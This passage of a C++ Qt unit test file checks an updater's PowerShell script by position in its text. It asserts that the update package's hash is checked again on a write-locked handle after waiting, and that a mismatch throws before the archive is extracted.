        // text, so "D:\WinNT\" becomes "D:\WinNT" before the rest is added.
        EXPECT_EQ(program, QString::fromLatin1(root).remove(QRegularExpression(QStringLiteral("\\\\$")))
                               + QStringLiteral("\\System32\\WindowsPowerShell\\v1.0\\powershell.exe"));
#endif
        EXPECT_TRUE(program.endsWith(QStringLiteral("\\System32\\WindowsPowerShell\\v1.0\\powershell.exe")))
            << program.toStdString();
        EXPECT_NE(program, QStringLiteral("powershell.exe"));
    }
    // The environment belongs to the whole process, so later tests must find the variable as it
    // was, or not set at all.
    if (had)
        qputenv("SystemRoot", previous);
    else
        qunsetenv("SystemRoot");
}

// The package sits in the user's temporary folder while the updater waits for the program to end:
// its hash is checked again after that wait, on a handle that keeps writers out, and the archive is
// extracted while that handle holds it.
TEST(UpdateLaunchTest, TheScriptChecksThePackageAgainRightBeforeExtracting)
{
    // The order is read from the text of the script; nothing is executed, so this also works
    // without PowerShell. The search strings are literal, so renaming $held, $again or $expected
    // in the script means changing them here.
    const QString script = QString::fromUtf8(sourceScript());
    const auto at = [&](const QString &text, qsizetype from = 0) { return script.indexOf(text, from); };
    const qsizetype firstCheck = at(QStringLiteral("Get-FileHash -LiteralPath $ZipPath"));
    // The line breaks and the four blanks match only the call standing alone on its line, not a
    // definition or another mention of the name.
    const qsizetype wait = at(QStringLiteral("\n    Wait-Parent\n"));
    const qsizetype hold = at(QStringLiteral("[System.IO.FileShare]::Read)"), wait);
    const qsizetype secondCheck = at(QStringLiteral("Get-FileHash -InputStream $held"), wait);
    const qsizetype mismatch = at(QStringLiteral("if ($again -ne $expected)"), secondCheck);
    // Searched from the beginning of the script, not from the second check, so an extraction
    // placed too early would be found and fail the comparison below.
    const qsizetype extract = at(QStringLiteral("Expand-Archive"));
    const qsizetype release = at(QStringLiteral("$held.Dispose()"), extract);
    // Since the first position is not negative and each of the following must be greater than the
    // one before, a text that is missing (-1) fails as well.
    ASSERT_GE(firstCheck, 0);
    ASSERT_GT(wait, firstCheck) << "the first check comes before the wait";
    ASSERT_GT(hold, wait) << "the package is held open after the wait";
    ASSERT_GT(secondCheck, hold) << "and checked again on that handle";
    ASSERT_GT(mismatch, secondCheck);
    EXPECT_GT(extract, mismatch) << "extracted only after the second check";
    // The mismatch ends the script there: its branch throws (a line in the log would let the
    // extraction go on), and nothing between it and the extraction catches that.
    const qsizetype open = at(QStringLiteral("{"), mismatch);
    // Starts on the opening brace, which raises the depth to 1, and stops where it returns to 0:
    // in "{ a { b } c }" that is the last brace, not the first closing one. Braces inside strings
    // or comments are counted too, so the script's branch must keep them balanced.
    qsizetype close = open;
    for (int depth = 0; close < script.size(); ++close) {
        depth += script[close] == u'{' ? 1 : script[close] == u'}' ? -1 : 0;
        if (depth == 0)
            break;
    }
    // Also fails if the closing brace was never found, because close then equals the length of the
    // script.
    ASSERT_LT(close, extract);
    const QString branch = script.mid(open + 1, close - open - 1).trimmed();
    // The throw has to be the first statement of the branch, so nothing can leave the branch
    // before it.
    EXPECT_TRUE(branch.startsWith(QStringLiteral("throw "))) << branch.toStdString();
    EXPECT_FALSE(script.mid(close, extract - close).contains(QStringLiteral("catch"))) << "the throw is not caught on the way";
    // With only one occurrence in the script, the order checked above holds for each extraction
    // there is.
    EXPECT_EQ(script.indexOf(QStringLiteral("Expand-Archive"), extract + 1), -1) << "extracted once";
    EXPECT_GT(release, extract) << "the handle is let go only after extracting";
}
